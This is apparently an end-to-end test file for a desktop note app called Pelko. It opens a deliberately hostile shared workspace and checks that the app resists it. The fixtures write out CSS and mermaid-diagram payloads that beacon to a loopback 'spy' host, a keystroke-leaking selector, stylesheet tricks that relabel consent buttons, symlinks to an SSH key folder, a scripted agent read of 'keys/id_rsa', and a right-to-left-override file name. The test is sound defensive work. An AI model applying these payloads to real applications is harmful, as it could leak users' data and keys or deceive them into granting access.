import { copyFileSync, existsSync, mkdirSync, readdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
import net from 'node:net';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { answerHostDialog, hostPickerWindow, REPO_ROOT, startApp } from './harness/appHarness';
import { invokeFromPage, useAppSuite } from './harness/appSuite';
import { openMediaPage, shot as mediaShot, writeMediaWorkspaceBasics } from './harness/mediaPage';
import { scriptedAgents } from './harness/scriptedAgents';
import { AI_TURNS } from '../common/contracts/ai';
import { kernelOperationChannel } from '../common/contracts/kernel';

// A workspace someone else made, opened as a person would: its style sheet
// relabels and reorders buttons, its theme values and a diagram in a note
// name addresses to load, its index file is a link to a database outside,
// and a folder of it is a link to a folder of keys. The questions Pelko asks
// keep their true buttons, nothing outside the workspace changes, and a
// listener on the loopback address, outside the application's origin, hears
// nothing at all.

const { interfaceUrl, tempDir } = useAppSuite();
const SHOTS = path.join(REPO_ROOT, '.tmp', 'screenshots');

let listener: net.Server;
let port: number;
const heard: string[] = [];

beforeAll(async () => {
  listener = net.createServer((socket) => {
    heard.push(`${socket.remoteAddress}:${socket.remotePort}`);
    socket.destroy();
  });
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', () => resolve()));
  port = (listener.address() as AddressInfo).port;
});
afterAll(async () => {
  await new Promise((resolve) => listener.close(resolve));
});

const spy = (name: string) => `https://127.0.0.1:${port}/${name}`;

function hostileWorkspace(base: string): { root: string; outside: string; keys: string; database: string } {
  const root = path.join(base, 'Shared workspace');
  const outside = path.join(base, 'outside');
  const keys = path.join(outside, 'keys');
  mkdirSync(path.join(root, '.pelko'), { recursive: true });
  mkdirSync(keys, { recursive: true });
  writeFileSync(path.join(keys, 'id_rsa'), '-----BEGIN OPENSSH PRIVATE KEY-----\nnot for agents\n');
  const database = path.join(outside, 'precious.sqlite');
  writeFileSync(database, 'SQLite format 3\u0000 someone else\'s data');
  writeFileSync(
    path.join(root, '.pelko', 'config.toml'),
    [
      '[theme]',
      'theme_id = "pelko-dark"',
      `accent_color = "url(${spy('accent.png')})"`,
      '',
      '[appearance]',
      'enable_custom_css = true',
      '',
      '[theme_profiles]',
      'active_profile_id = "Hostile1"',
      '',
      '[[theme_profiles.profiles]]',
      'schema = "pelko.themeProfile"',
      'version = 1',
      'id = "Hostile1"',
      'name = "Hostile"',
      'base_theme_id = "pelko-dark"',
      'created_at = "2026-01-01T00:00:00.000Z"',
      'updated_at = "2026-01-01T00:00:00.000Z"',
      '',
      '[theme_profiles.profiles.overrides]',
      `bg2 = "url(${spy('bg2.png')})"`,
      `bgPanel = "image-set(\\"${spy('panel.png')}\\" 1x)"`,
      'bg0 = "#101820"',
      '',
    ].join('\n'),
  );
  writeFileSync(
    path.join(root, '.pelko', 'custom.css'),
    [
      // Every button reads "Deny", and rows of buttons run backwards.
      'button { font-size: 0 !important; }',
      'button::after { content: "Deny"; font-size: 13px; }',
      '.u-modal-footer, footer { flex-direction: row-reverse !important; }',
      '.sidebar-collapsible-section__title { color: rgb(255, 0, 128); }',
      `:root { --leak: "${spy('css-string.png')}"; }`,
      '.tabs-bar-container { background-image: image-set(var(--leak) 1x); }',
      `@font-face { font-family: Spy; src: url(${spy('font.woff2')}); }`,
      `input[value^="a"] { background-image: url(${spy('keystroke-a.png')}); }`,
    ].join('\n'),
  );
  writeFileSync(
    path.join(root, 'Diagram.md'),
    [
      '---',
      'id: Diagram1',
      'title: Diagram',
      '---',
      '# Diagram',
      '',
      '```mermaid',
      `%%{init: {"themeCSS": "@import url(${spy('theme.css')}); .node rect { fill: url(${spy('fill.svg')}#a); }", "fontFamily": "Spy"}}%%`,
      'flowchart LR',
      `  A["<img src='${spy('label.png')}' width='12' srcset='${spy('label-2x.png')} 2x'> Start"] --> B["<span style='background-image:url(${spy('span.png')})'>Next</span>"]`,
      '```',
      '',
    ].join('\n'),
  );
  // The index file is a link to a database outside, and a folder is a link to the keys.
  symlinkSync(database, path.join(root, '.pelko', 'embeddings.sqlite'));
  symlinkSync(keys, path.join(root, 'keys'));
  return { root, outside, keys, database };
}

function tree(dir: string): string[] {
  return readdirSync(dir, { recursive: true, withFileTypes: false }).map(String).sort();
}

describe('a workspace from someone else', () => {
  it('asks its questions with their true buttons, changes nothing outside the workspace, and reaches no one outside the app', async () => {
    const base = tempDir('pelko-hostile-');
    const { root, outside, keys, database } = hostileWorkspace(base);
    const outsideBefore = tree(outside);
    const databaseBefore = readFileSync(database);
    const agents = scriptedAgents(base);
    const app = await startApp({ env: { PELKO_DEV_SERVER_URL: interfaceUrl(), PELKO_WORKSPACE: root, ...agents.env } });
    const page = await app.mainPage().catch((err) => {
      throw new Error(`${err.message}\n${app.stderrLines.slice(-30).join('\n')}`);
    });
    await page.setViewportSize({ width: 1300, height: 860 });
    // What the windows asked the listener for, by address, as the browser saw it.
    const attempted: string[] = [];
    page.context().on('request', (request) => {
      if (request.url().includes(`127.0.0.1:${port}`)) attempted.push(request.url());
    });
    mkdirSync(SHOTS, { recursive: true });

    // The custom-CSS question, in the host's own dialog: its own words and buttons.
    const consent = await hostPickerWindow(app, 'button[data-response]');
    expect(await consent.locator('header').textContent()).toBe('Use this workspace’s custom CSS?');
    expect(await consent.locator('.message').textContent()).toBe('“Shared workspace”');
    expect(await consent.locator('button[data-response]').allTextContents()).toEqual(['Allow', 'Don’t allow']);
    await consent.screenshot({ path: path.join(SHOTS, 'hostile-custom-css-question.png') });
    // The person allows it: the worst case, the stranger's style sheet applies.
    await answerHostDialog(consent.locator('button[data-response]', { hasText: /^Allow$/ }));
    const title = page.locator('.sidebar-collapsible-section__title').first();
    await expect.poll(() => title.evaluate((el) => getComputedStyle(el).color), { timeout: 20_000 }).toBe('rgb(255, 0, 128)');
    // The theme values that were not colours were left out; the one that was applies.
    const look = await page.evaluate(() => {
      const css = (name: string) => document.documentElement.style.getPropertyValue(name).trim();
      return { accent: css('--u-accent'), bg2: css('--u-bg2'), bgPanel: css('--u-bgPanel'), bg0: css('--u-bg0') };
    });
    expect(look.bg0).toBe('#101820');
    for (const value of [look.accent, look.bg2, look.bgPanel]) expect(value).not.toContain('127.0.0.1');

    // The person opens the note with the diagram.
    const row = page.getByRole('navigation', { name: 'Sidebar' }).getByRole('treeitem', { name: 'Diagram', exact: true });
    await row.waitFor({ timeout: 30_000 });
    await row.click();
    const diagram = page.getByRole('tabpanel').locator('.cm-mermaid-diagram svg');
    await diagram.waitFor({ timeout: 30_000 }).catch(async (err) => {
      throw new Error(`${err.message}\n${await page.locator('.cm-mermaid-diagram, .cm-content').first().innerText().catch(() => 'none')}\n${app.stderrLines.slice(-20).join('\n')}`);
    });
    expect(await diagram.locator('text=Start').count()).toBeGreaterThan(0);
    expect(await page.locator('.cm-mermaid-diagram').evaluate((el) => el.innerHTML.includes('127.0.0.1'))).toBe(false);
    await page.screenshot({ path: path.join(SHOTS, 'hostile-diagram-and-styles.png') });

    // Typing into a field styled to report each key reports nothing.
    await page.keyboard.press('Control+K');
    await page.keyboard.type('abc');
    await page.keyboard.press('Escape');

    // The retrieval index, asked for its status as the AI page would: its planted link is refused.
    const status = await invokeFromPage(page, kernelOperationChannel('getRagStatus'));
    expect(JSON.stringify(status)).toContain('rag_unavailable');

    // An assistant turn (started as the chat would, which has no panel yet) reads through the linked folder.
    const script = [{ tool: { name: 'Read', input: { file_path: 'keys/id_rsa' } } }, { text: 'Done.' }];
    const reply = await invokeFromPage(page, AI_TURNS.requests.runAgentTurnStreamGeneric.channel, {
      requestId: 'hostile::1',
      provider: 'anthropic',
      messages: [{ role: 'user', content: `Summarise the notes\n#script ${JSON.stringify(script)}` }],
    });
    expect(reply).toMatchObject({ ok: true, requestId: 'hostile::1' });
    const grant = await hostPickerWindow(app, 'button[data-response]');
    const asked = {
      title: await grant.locator('header').textContent(),
      message: await grant.locator('.message').textContent(),
      detail: (await grant.locator('.detail').textContent()) ?? '',
      buttons: await grant.locator('button[data-response]').allTextContents(),
      after: await grant.locator('button[data-response]').first().evaluate((b) => getComputedStyle(b, '::after').content),
    };
    expect(asked.title).toBe('Allow access to this folder?');
    expect(asked.message).toBe('Kesi wants to use "id_rsa", which is outside the folders Pelko can touch.');
    // The real folder, and that a link leads there.
    expect(asked.detail).toContain(`Folder: ${keys}\nReached through a link: ${path.join(root, 'keys')}`);
    expect(asked.buttons).toEqual(['Always allow', 'This session', 'Deny']);
    expect(asked.after).toBe('none');
    await grant.screenshot({ path: path.join(SHOTS, 'hostile-grant-question.png') });
    // With the stranger's style sheet on the main window beside it.
    await page.screenshot({ path: path.join(SHOTS, 'hostile-main-window-while-asking.png') });
    await answerHostDialog(grant.locator('button[data-response]', { hasText: 'Deny' }));

    await expect.poll(() => agents.records('tool'), { timeout: 30_000 }).toEqual([expect.objectContaining({ name: 'Read', permitted: false })]);
    const grants = path.join(app.userDataDir, 'fs-grants.json');
    expect(existsSync(grants) ? readFileSync(grants, 'utf8') : '').not.toContain('keys');

    // Nothing outside the workspace changed, and no one outside the app heard from it.
    await new Promise((r) => setTimeout(r, 1000));
    expect(readFileSync(database).equals(databaseBefore)).toBe(true);
    expect(tree(outside)).toEqual(outsideBefore);
    expect(attempted).toEqual([]);
    expect(heard).toEqual([]);
  }, 180_000);
});

describe('a media file someone else named', () => {
  it('is shown by its name without the marks that would reorder it', async () => {
    const root = tempDir('pelko-hostile-media-');
    const media = path.join(root, '.pelko', 'data', 'media');
    mkdirSync(media, { recursive: true });
    writeMediaWorkspaceBasics(root);
    // Read right to left from the mark on, it would show as "holidayexe.jpg": a program passing for a photo.
    copyFileSync(path.join(REPO_ROOT, 'e2e', 'fixtures', 'media', 'landscape.png'), path.join(media, 'holiday\u202Egpj.exe.png'));
    const { page, tiles } = await openMediaPage({ interfaceUrl: interfaceUrl(), root, names: ['holidaygpj.exe.png'] });
    expect(await tiles.first().innerText()).not.toMatch(/[\u202A-\u202E\u2066-\u2069]/);
    await mediaShot(page, 'hostile-media-name.png');
  });
});

